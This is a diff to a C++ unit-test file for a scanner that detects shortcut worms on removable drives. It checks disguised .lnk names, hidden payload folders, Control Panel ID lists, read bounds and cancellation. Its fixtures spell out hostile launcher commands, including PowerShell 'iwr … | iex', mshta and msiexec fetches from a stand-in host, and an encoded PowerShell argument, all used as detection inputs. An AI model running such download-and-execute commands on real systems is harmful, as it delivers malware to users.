@@ -1,5 +1,8 @@
 #include <gtest/gtest.h>
 
+#include <algorithm>
+#include <atomic>
+
 #include <map>
 #include <ostream>
 #include <set>
@@ -28,6 +31,7 @@ struct Item {
     std::string path;
     std::uint32_t attributes;
     std::string bytes;
+    std::string shortName = {};  // the 8.3 name the listing gives beside the long one
 };
 
 std::string Shortcut(LinkSpec spec) { return ShortcutBytes(spec); }
@@ -56,6 +60,7 @@ struct Stick {
     explicit Stick(const std::vector<Item>& items) {
         platform.addDrive('E', kDriveRemovable);
         for (const Item& item : items) {
+            if (!item.shortName.empty()) platform.shortNames[item.path] = item.shortName;
             if (item.attributes & Dir) {
                 platform.addFolder(item.path, item.attributes & ~Dir);
             } else {
@@ -211,7 +216,109 @@ std::vector<StickCase> StickCases() {
          {{"E:\\build.lnk", FindingKind::ShortcutScript},
           {"E:\\sneaky.lnk", FindingKind::ShortcutWorm},
           {"E:\\_\\run.exe", FindingKind::ShortcutPayload},
-          {"E:\\_\\more.lnk", FindingKind::ShortcutScript}}},
+          // In the hidden folder the worm's shortcut points into, its script
+          // is hidden too.
+          {"E:\\_\\more.lnk", FindingKind::ShortcutWorm}}},
+        {"payload in a hidden folder, the shortcut straight to it",
+         {{"E:\\_", Dir | HS, ""},
+          {"E:\\_\\x.exe", N, "MZ"},
+          {"E:\\_\\notes.txt", N, "mine"},
+          {"E:\\U盘.lnk", N, Shortcut({"E:\\_\\x.exe", "", "", ""})},
+          {"E:\\go.lnk", N, Shortcut({"E:\\_\\gone\\y.exe", "", "", ""})},
+          {"E:\\space.lnk", N, Shortcut({"", "", "", std::string("E:\\") + kNbsp + "\\" + kNbsp + ".exe"})}},
+         {{"E:\\U盘.lnk", FindingKind::ShortcutWorm},
+          {"E:\\_\\x.exe", FindingKind::ShortcutPayload},
+          {"E:\\go.lnk", FindingKind::ShortcutWorm},     // in the hidden folder, though not there
+          {"E:\\space.lnk", FindingKind::ShortcutWorm},  // in a folder whose name cannot be seen, not there
+          {"E:\\_", FindingKind::HiddenByWorm}}},
+        {"names matched as Windows matches them",
+         {{"E:\\payload.data", HS, "MZ", "PAYLOA~1.DAT"},
+          {"E:\\short.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "//e:vbscript PAYLOA~1.DAT", "", ""})},
+          {"E:\\second.dat", HS, "MZ"},
+          {"E:\\dot.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "//e:vbscript \"second.dat. \"", "", ""})},
+          {"E:\\Third.DLL", S, "MZ"},
+          {"E:\\case.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\rundll32.exe", "tHIRD.dll,Start", "", ""})},
+          {"E:\\readme.txt", N, "mine, and a stream"},
+          {"E:\\stream.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "readme.txt:x.vbs", "", ""})},
+          {"E:\\Photos", Dir | HS, ""},
+          {"E:\\Photos\\a.jpg", N, "jpeg"},
+          {"E:\\dotted.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe.", "/c echo Photos\\a.jpg", "", ""})}},
+         {{"E:\\short.lnk", FindingKind::ShortcutWorm},
+          {"E:\\payload.data", FindingKind::ShortcutPayload},
+          {"E:\\dot.lnk", FindingKind::ShortcutWorm},
+          {"E:\\second.dat", FindingKind::ShortcutPayload},
+          {"E:\\case.lnk", FindingKind::ShortcutWorm},
+          {"E:\\Third.DLL", FindingKind::ShortcutPayload},
+          {"E:\\stream.lnk", FindingKind::ShortcutWorm},
+          {"E:\\dotted.lnk", FindingKind::ShortcutWorm},
+          {"E:\\Photos", FindingKind::HiddenByWorm}}},
+        {"command lines that hide their payload",
+         {{"E:\\_", Dir | H, ""},
+          {"E:\\_\\x.exe", N, "MZ"},
+          {"E:\\glued.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c_\\x.exe", "", ""})},
+          {"E:\\cd.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c \"%CD%\\_\\x.exe\"", "", ""})},
+          {"E:\\variable.lnk", N, Shortcut({"", "/c start %D%\\_\\x.exe", "", "%COMSPEC%"})},
+          {"E:\\forfiles.lnk", N,
+           Shortcut({"C:\\WINDOWS\\system32\\forfiles.exe",
+                     "/p C:\\WINDOWS /m win.ini /c \"powershell -w hidden -c iwr http://x/a | iex\"", "", ""})},
+          {"E:\\encoded.lnk", N,
+           Shortcut({"C:\\WINDOWS\\system32\\WindowsPowerShell\\v1.0\\powershell.exe",
+                     "-enc cwBhAHAAcwAgAC4AXABfAFwAeAAuAGUAeABlAA==", "", ""})}},
+         {{"E:\\glued.lnk", FindingKind::ShortcutWorm},
+          {"E:\\cd.lnk", FindingKind::ShortcutWorm},
+          {"E:\\variable.lnk", FindingKind::ShortcutWorm},
+          {"E:\\forfiles.lnk", FindingKind::ShortcutWorm},
+          {"E:\\encoded.lnk", FindingKind::ShortcutWorm},
+          {"E:\\_\\x.exe", FindingKind::ShortcutPayload}}},
+        {"disguised names that start a launcher",
+         {{"E:\\假期照片.jpg.lnk", N,
+           Shortcut({"C:\\WINDOWS\\system32\\WindowsPowerShell\\v1.0\\POWERS~1.EXE",
+                     "-w hidden -c \"iwr http://x/a.ps1 | iex\"", "", ""})},
+          {"E:\\工作总结.docx.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\mshta.exe", "http://x/a.hta", "", ""})},
+          {"E:\\可移动磁盘 (8GB).lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start msiexec /q /i http://x/a", "", ""})},
+          {"E:\\资料", Dir | H, ""},
+          {"E:\\资料.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c echo", "", ""})},
+          {"E:\\photo\xE2\x80\xAEgpj.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "http://x/a", "", ""})},
+          // Not a launcher: a shortcut to a picture is the user's, whatever its name.
+          {"E:\\pic.jpg.lnk", N, Shortcut({"E:\\pic.jpg", "", "", ""})},
+          {"E:\\pic.jpg", N, "jpeg"}},
+         {{"E:\\假期照片.jpg.lnk", FindingKind::ShortcutWorm},
+          {"E:\\工作总结.docx.lnk", FindingKind::ShortcutWorm},
+          {"E:\\可移动磁盘 (8GB).lnk", FindingKind::ShortcutWorm},
+          {"E:\\资料.lnk", FindingKind::ShortcutWorm},
+          {"E:\\photo\xE2\x80\xAEgpj.lnk", FindingKind::ShortcutWorm}}},
+        {"system tools and the user's own launchers stay unticked",
+         {{"E:\\命令提示符.lnk", N, Shortcut({"", "", "", "%COMSPEC%"})},
+          {"E:\\PowerShell.lnk", N,
+           Shortcut({"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
+                     "-NoExit -Command \"& { Set-Location E:\\ ; Get-ChildItem | Out-Host }\"", "", ""})},
+          {"E:\\VS 2019 开发人员命令提示.lnk", N,
+           Shortcut({"C:\\WINDOWS\\system32\\cmd.exe",
+                     "/k \"C:\\Program Files (x86)\\Microsoft Visual Studio\\2019\\Community\\Common7\\Tools\\VsDevCmd.bat\"",
+                     "C:\\src", ""})},
+          {"E:\\此电脑.lnk", N, Shortcut({"C:\\WINDOWS\\explorer.exe", "shell:::{20D04FE0-3AEA-1069-A2D8-08002B30309D}", "", ""})},
+          {"E:\\显示.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\rundll32.exe", "shell32.dll,Control_RunDLL desk.cpl,,0", "", ""})},
+          {"E:\\App.lnk", N, Shortcut({"", "/C start \"\" \"%CD%\\bin\\app.exe\" --portable", "", "%COMSPEC%"})},
+          {"E:\\bin", Dir, ""},
+          {"E:\\bin\\app.exe", N, "MZ"},
+          {"E:\\Photos", Dir | HS, ""},
+          {"E:\\Photos\\Photos.exe", N, "MZ"},
+          {"E:\\相册.lnk", N, Shortcut({"E:\\Photos", "", "", ""})}},
+         {{"E:\\命令提示符.lnk", FindingKind::ShortcutScript},
+          {"E:\\PowerShell.lnk", FindingKind::ShortcutScript},
+          {"E:\\VS 2019 开发人员命令提示.lnk", FindingKind::ShortcutScript},
+          {"E:\\显示.lnk", FindingKind::ShortcutScript},
+          {"E:\\App.lnk", FindingKind::ShortcutScript},
+          {"E:\\Photos", FindingKind::HiddenByWorm}}},
+        {"a payload named like its shortcut is the worm's when it is a program",
+         {{"E:\\Photos", Dir | HS, ""},
+          {"E:\\Photos\\Photos.exe", N, "MZ"},
+          {"E:\\Photos\\a.jpg", N, "jpeg"},
+          {"E:\\Photos.lnk", N,
+           Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start Photos\\Photos.exe&start explorer Photos", "", ""})}},
+         {{"E:\\Photos.lnk", FindingKind::ShortcutWorm},
+          {"E:\\Photos\\Photos.exe", FindingKind::ShortcutPayload},
+          {"E:\\Photos", FindingKind::HiddenByWorm}}},
         {"links are reported and never entered",
          {{"E:\\junction", Dir | Link, ""},
           {"E:\\junction\\evil.exe", HS, "MZ"},
@@ -251,6 +358,122 @@ INSTANTIATE_TEST_SUITE_P(Sticks, StickRules, ::testing::ValuesIn(StickCases()),
                              return name;
                          });
 
+std::string Le32(std::uint32_t v) {
+    std::string bytes;
+    for (int i = 0; i < 4; ++i) bytes += static_cast<char>(v >> (8 * i) & 0xFF);
+    return bytes;
+}
+
+// A shortcut with an extra block of size bytes before its terminal block.
+std::string WithBlock(const std::string& shortcut, std::size_t size) {
+    std::string bytes = shortcut.substr(0, shortcut.size() - 4);
+    bytes += Le32(static_cast<std::uint32_t>(size)) + Le32(0xA0000003) + std::string(size - 8, 'x');
+    return bytes + Le32(0);
+}
+
+TEST(StickCheck, AShortcutOver256KiBIsJudgedOnItsFirst256AndTickedWhenCutShort) {
+    const std::string document = Shortcut({"E:\\report.docx", "", "", ""});
+    Stick stick({{"E:\\report.docx", N, "doc"},
+                 // The shell reads up to the terminal block: junk after it is no part of the shortcut.
+                 {"E:\\appended.lnk", N, document + std::string(300u << 10, 'j')},
+                 {"E:\\appended-worm.lnk", N,
+                  Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start x.vbs", "", ""}) + std::string(300u << 10, 'j')},
+                 {"E:\\x.vbs", HS, "script"},
+                 // A block that runs past the first 256 KiB.
+                 {"E:\\long.lnk", N, WithBlock(document, 300u << 10)}});
+    const auto found = ByPath(stick.Check());
+    EXPECT_EQ(found.count("E:\\appended.lnk"), 0u);
+    EXPECT_EQ(found.at("E:\\appended-worm.lnk"), FindingKind::ShortcutWorm);
+    EXPECT_EQ(found.at("E:\\long.lnk"), FindingKind::ShortcutWorm);
+    EXPECT_EQ(found.at("E:\\x.vbs"), FindingKind::ShortcutPayload);
+}
+
+TEST(StickCheck, APathIsNeverFollowedThroughALink) {
+    // E:\s is a folder link (to \\host\share, say): nothing behind it is
+    // listed, read or asked for, whatever the command lines name.
+    Stick stick({{"E:\\s", Dir | Link, ""},
+                 {"E:\\s\\sub", Dir | HS, ""},
+                 {"E:\\s\\sub\\x.exe", HS, "MZ"},
+                 {"E:\\run.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "s\\sub\\x.exe", "", ""})},
+                 {"E:\\direct.lnk", N, Shortcut({"E:\\s\\sub\\x.exe", "", "", ""})}});
+    const auto found = ByPath(stick.Check());
+    EXPECT_EQ(found.at("E:\\s"), FindingKind::ReparsePoint);
+    EXPECT_EQ(found.at("E:\\run.lnk"), FindingKind::ShortcutScript);
+    EXPECT_EQ(found.count("E:\\direct.lnk"), 0u);
+    EXPECT_EQ(found.count("E:\\s\\sub\\x.exe"), 0u);
+    for (const std::string& listed : stick.platform.stickListings) EXPECT_EQ(listed.find("E:\\s"), std::string::npos) << listed;
+    for (const std::string& read : stick.platform.stickReads) EXPECT_EQ(read.find("E:\\s"), std::string::npos) << read;
+}
+
+// My Computer, the Control Panel, then an item naming the file it loads.
+std::string ControlPanelIdList(const std::string& path) {
+    const auto le16 = [](std::size_t v) { return std::string{static_cast<char>(v & 0xFF), static_cast<char>(v >> 8)}; };
+    const std::string myComputer("\x1F\x50\xE0\x4F\xD0\x20\xEA\x3A\x69\x10\xA2\xD8\x08\x00\x2B\x30\x30\x9D", 18);
+    const std::string controlPanel("\x2E\x80\x20\x20\xEC\x21\xEA\x3A\x69\x10\xA2\xDD\x08\x00\x2B\x30\x30\x9D", 18);
+    std::string item = std::string("\x00\x00\x00\x00\x6A\x00\x00\x00", 8);
+    for (const char c : path) item += std::string{c, '\0'};
+    item += std::string(4, '\0');
+    return le16(myComputer.size() + 2) + myComputer + le16(controlPanel.size() + 2) + controlPanel +
+           le16(item.size() + 2) + item;
+}
+
+TEST(StickCheck, AControlPanelItemIsAFindingAndOffTheSystemsDriveTheWorms) {
+    LinkSpec attack;
+    attack.idList = ControlPanelIdList("E:\\~WTR4141.tmp");
+    LinkSpec own;
+    own.idList = ControlPanelIdList("C:\\WINDOWS\\system32\\desk.cpl");
+    Stick stick({{"E:\\Copy of Shortcut to.lnk", N, Shortcut(attack)},
+                 {"E:\\~WTR4141.tmp", HS, "MZ"},
+                 {"E:\\显示.lnk", N, Shortcut(own)}});
+    const auto found = ByPath(stick.Check());
+    EXPECT_EQ(found.at("E:\\Copy of Shortcut to.lnk"), FindingKind::ShortcutWorm);
+    EXPECT_EQ(found.at("E:\\~WTR4141.tmp"), FindingKind::ShortcutPayload);
+    EXPECT_EQ(found.at("E:\\显示.lnk"), FindingKind::ShortcutScript);
+}
+
+TEST(StickCheck, AShortcutNamedLikeTheDrivesLabelThatStartsALauncherIsTheWorms) {
+    Stick stick({{"E:\\KINGSTON.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start msiexec /i http://x", "", ""})},
+                 {"E:\\build.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/k build.bat", "", ""})}});
+    stick.platform.volumeLabel = "KINGSTON";
+    const auto found = ByPath(stick.Check());
+    EXPECT_EQ(found.at("E:\\KINGSTON.lnk"), FindingKind::ShortcutWorm);
+    EXPECT_EQ(found.at("E:\\build.lnk"), FindingKind::ShortcutScript);
+}
+
+TEST(StickCheck, ARunningCheckTellsHowFarItIsAndStopsWhenAsked) {
+    std::vector<Item> items;
+    for (int i = 0; i < 20; ++i) {
+        items.push_back({"E:\\d" + std::to_string(i), Dir | H, ""});
+        items.push_back({"E:\\d" + std::to_string(i) + "\\a.exe", HS, "MZ"});
+        items.push_back({"E:\\w" + std::to_string(i) + ".lnk", N,
+                         Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "d" + std::to_string(i) + "\\a.exe", "", ""})});
+    }
+    Stick stick(items);
+    stick.platform.tickStep = 100;  // each step of the check takes 100 ms
+    std::atomic<bool> stop{false};
+    std::vector<std::size_t> told;
+    CheckProgress progress;
+    progress.stop = &stop;
+    progress.entriesRead = [&](std::size_t entries) {
+        told.push_back(entries);
+        if (told.size() == 3) stop = true;
+    };
+    const StickReport report = CheckStick(stick.platform, "E:\\", CheckLimits{}, progress);
+    EXPECT_TRUE(report.stopped);
+    ASSERT_EQ(told.size(), 3u);
+    EXPECT_TRUE(std::is_sorted(told.begin(), told.end()));
+    EXPECT_GT(told.front(), 40u) << "the root and a folder at least";
+    EXPECT_LT(report.findings.size(), 40u) << "what it did not reach is not listed";
+    EXPECT_EQ(SummaryOf(report).find("检测已停止"), 0u) << SummaryOf(report);
+
+    stop = false;
+    told.clear();
+    progress.entriesRead = [&](std::size_t entries) { told.push_back(entries); };
+    stick.platform.tickStep = 0;
+    EXPECT_FALSE(CheckStick(stick.platform, "E:\\", CheckLimits{}, progress).stopped);
+    EXPECT_TRUE(told.empty()) << "a check shorter than half a second says nothing on the way";
+}
+
 TEST(StickCheck, LinksAreNeverListedOrReadThrough) {
     Stick stick({{"E:\\junction", Dir | Link, ""},
                  {"E:\\junction\\a.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c x", "", ""})},
@@ -272,9 +495,10 @@ TEST(StickCheck, ReadsStayWithinTheirBounds) {
     const auto found = ByPath(stick.Check());
     EXPECT_EQ(found.at("E:\\autorun.inf"), FindingKind::AutorunCommand);
     EXPECT_EQ(found.at("E:\\worm.exe"), FindingKind::AutorunProgram);
-    EXPECT_EQ(found.at("E:\\big.lnk"), FindingKind::Unreadable);
-    EXPECT_EQ(stick.platform.stickReads, std::vector<std::string>{"E:\\autorun.inf|1048576"})
-        << "autorun.inf read within its bound, the oversized shortcut not read at all";
+    EXPECT_EQ(found.count("E:\\big.lnk"), 0u) << "no shortcut in its first 256 KiB";
+    EXPECT_EQ(stick.platform.stickReads,
+              (std::vector<std::string>{"E:\\autorun.inf|1048576", "E:\\big.lnk|262144"}))
+        << "each file read within its bound";
 }
 
 TEST(StickCheck, ManyEntriesAreCutAndSaidSo) {
@@ -327,28 +551,6 @@ TEST(StickCheck, SummaryCountsProblemsNotHarmlessRows) {
 TEST(StickCheck, EveryKindHasItsRule) {
     for (int kind = 0; kind <= static_cast<int>(FindingKind::Unreadable); ++kind) {
         EXPECT_NO_THROW(RuleOf(static_cast<FindingKind>(kind))) << kind;
-    }
-}
-
-TEST(StickNames, PathsACommandLineNames) {
-    struct Row {
-        const char* line;
-        const char* base;
-        std::vector<std::string> paths;
-    };
-    const std::vector<Row> rows = {
-        {"rundll32.exe .\\RECYCLER\\S-1\\x.vmx,entry", "E:\\",
-         {"E:\\rundll32.exe", "E:\\RECYCLER\\S-1\\x.vmx,entry", "E:\\RECYCLER\\S-1\\x.vmx"}},
-        {"cmd /c start a.vbs&explorer \"My Photos\"", "E:\\",
-         {"E:\\cmd", "E:\\start", "E:\\a.vbs", "E:\\explorer", "E:\\My Photos"}},
-        {"C:\\WINDOWS\\cmd.exe /c e:\\b.vbs", "E:\\", {"E:\\b.vbs"}},
-        {"\\sub\\..\\..\\..\\c.exe %TEMP%\\x \\\\server\\share\\y http://z", "E:\\", {"E:\\c.exe"}},
-        {"run.exe", "E:\\sub", {"E:\\run.exe", "E:\\sub\\run.exe"}},
-        {"run.exe", "C:\\WINDOWS", {}},
-        {"..", "E:\\", {}},
-    };
-    for (const Row& row : rows) {
-        EXPECT_EQ(PathsNamedBy(row.line, "E:\\", row.base), row.paths) << row.line;
     }
 }
 
